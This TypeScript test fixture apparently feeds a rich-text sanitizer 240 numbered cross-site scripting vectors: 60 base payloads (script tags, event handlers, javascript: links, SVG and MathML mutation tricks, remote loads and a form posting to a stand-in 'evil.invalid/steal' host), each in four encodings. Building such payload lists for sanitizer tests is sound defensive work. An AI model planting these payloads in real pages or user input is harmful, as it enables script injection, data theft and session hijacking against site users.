// Hostile rich-text bodies: each vector, if it ever ran, would call top.__hit(n) or fetch from
// evil.invalid. Every base vector is also stored entity-escaped (the body's own decoding turns
// it into markup), with &nbsp; for its blanks, and with its quotes written as entities.

const EVIL = 'http://evil.invalid'

/** Base vectors; `N` is replaced by the vector's number. */
const BASE: string[] = [
  '<script>top.__hit(N)</script>',
  '<script src="EVIL/x.js"></script>',
  '<img src=x onerror="top.__hit(N)">',
  '<img src="x" oNeRrOr="top.__hit(N)">',
  '<img src=x:alert(alt) onerror=eval(src) alt=0>',
  '<img src="javascript:top.__hit(N)">',
  '<img src="EVIL/pixel.png">',
  '<img src="//evil.invalid/p.png">',
  '<img srcset="EVIL/a.png 1x">',
  '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9InRvcC5fX2hpdCgxKSIvPg==">',
  '<picture><source srcset="EVIL/a.png"><img src="/x.png"></picture>',
  '<svg onload="top.__hit(N)"></svg>',
  '<svg><script>top.__hit(N)</script></svg>',
  '<svg><animate onbegin="top.__hit(N)" attributeName="x" dur="1s"></animate></svg>',
  '<svg><use href="EVIL/s.svg#a"></use></svg>',
  '<math><mtext><table><mglyph><style><img src=x onerror="top.__hit(N)">',
  '<iframe src="javascript:top.__hit(N)"></iframe>',
  '<iframe srcdoc="<script>parent.__hit(N)</script>"></iframe>',
  '<iframe src="EVIL/"></iframe>',
  '<object data="EVIL/x.swf"></object>',
  '<embed src="EVIL/x.swf">',
  '<body onload="top.__hit(N)">',
  '<details open ontoggle="top.__hit(N)"><summary>x</summary></details>',
  '<a href="javascript:top.__hit(N)">link</a>',
  '<a href="JaVaScRiPt:top.__hit(N)">link</a>',
  '<a href="&#106;avascript:top.__hit(N)">link</a>',
  '<a href="jav&#x09;ascript:top.__hit(N)">link</a>',
  '<a href=" javascript:top.__hit(N)">link</a>',
  '<a href="data:text/html,<script>top.__hit(N)</script>">link</a>',
  '<a href="vbscript:msgbox(N)">link</a>',
  '<a id="x" tabindex="1" autofocus onfocus="top.__hit(N)">x</a>',
  '<form action="EVIL/steal"><input name="p" value="x"><button>go</button></form>',
  '<button formaction="javascript:top.__hit(N)">x</button>',
  '<input autofocus onfocus="top.__hit(N)">',
  '<textarea autofocus onfocus="top.__hit(N)"></textarea>',
  '<select autofocus onfocus="top.__hit(N)"><option>x</option></select>',
  '<video src="EVIL/v.mp4" poster="EVIL/p.jpg" onerror="top.__hit(N)"></video>',
  '<audio src="x" onerror="top.__hit(N)"></audio>',
  '<link rel="stylesheet" href="EVIL/s.css">',
  '<style>@import "EVIL/s.css"; body{background:url(EVIL/b.png)}</style>',
  '<div style="background:url(EVIL/b.png)">x</div>',
  '<p style="behavior:url(EVIL/x.htc)">x</p>',
  '<table background="EVIL/b.png"><tbody><tr><td>x</td></tr></tbody></table>',
  '<meta http-equiv="refresh" content="0;url=javascript:top.__hit(N)">',
  '<base href="EVIL/">',
  '<noscript><p title="</noscript><img src=x onerror=top.__hit(N)>"></noscript>',
  '<template><img src=x onerror="top.__hit(N)"></template>',
  '<!--><img src=x onerror="top.__hit(N)">-->',
  '<![CDATA[<img src=x onerror="top.__hit(N)">]]>',
  '<xmp><img src=x onerror="top.__hit(N)"></xmp>',
  '<marquee onstart="top.__hit(N)">x</marquee>',
  '<x-tag onclick="top.__hit(N)">x</x-tag>',
  '<img name="getElementById"><form id="__hit"></form>',
  '<div onmouseover="top.__hit(N)" onpointerenter="top.__hit(N)">hover</div>',
  '<img src="x`onerror=top.__hit(N)`">',
  '<img/src=x/onerror=top.__hit(N)>',
  '<scr<script>ipt>top.__hit(N)</scr</script>ipt>',
  '<img src=x onerror=\u0000"top.__hit(N)">',
  '"><img src=x onerror="top.__hit(N)">',
  "'><svg/onload=top.__hit(N)>",
]

/**
 * The ampersand has to be replaced first. Done last, it would also hit the & of the &lt; and &gt;
 * just written, and one decoding would then give text instead of a tag. An entity already in a
 * base, such as &#106;, is stored as &amp;#106; and comes back whole after one decoding.
 */
const entityEscaped = (v: string) => v.replace(/&/g, '&amp;').replace(/</g, '&lt;').replace(/>/g, '&gt;')

/**
 * One body to store, tied by its number to whatever it reports when it runs.
 */
export interface Vector {
  /**
   * Counts from 1 through all the forms, so it is unique in the list.
   */
  n: number
  /**
   * For reading only: the form, then the first 60 characters of the base with its placeholders not
   * yet filled in.
   */
  name: string
  /**
   * The text exactly as it is stored, with the form already applied.
   */
  html: string
}

/** Every vector with its number filled in. */
export function hostileVectors(): Vector[] {
  // Also serves as the counter: its length gives the next number.
  const out: Vector[] = []
  // In the third form the blanks become &nbsp; before the escaping, so they are stored as
  // &amp;nbsp; and one decoding leaves &nbsp; inside the tag. The last form escapes the quotes
  // alone, so its tags are markup from the start.
  const forms: [string, (v: string) => string][] = [
    ['raw', (v) => v],
    // Stored as text; the body's decoding turns it into markup.
    ['entity-escaped', entityEscaped],
    ['escaped, blanks as &nbsp;', (v) => entityEscaped(v.replace(/ /g, '&nbsp;'))],
    ['raw, quotes as entities', (v) => v.replace(/"/g, '&quot;').replace(/'/g, '&#39;')],
  ]
  // Forms outside, bases inside: the 60 vectors of one form stay together.
  for (const [formName, form] of forms)
    for (const base of BASE) {
      // The first form gets 1 to 60, so 61 is the first base again, now entity-escaped.
      const n = out.length + 1
      // Number and address go in before the form is applied, so the escaping covers the finished
      // vector: decoding number 61 gives a script that calls top.__hit(61).
      out.push({ n, name: `${formName}: ${base.slice(0, 60)}`, html: form(base.replace(/N/g, String(n)).replace(/EVIL/g, EVIL)) })
    }
  // Vector n sits at index n - 1, an order that callers cutting the list into pages can rely on.
  return out
}
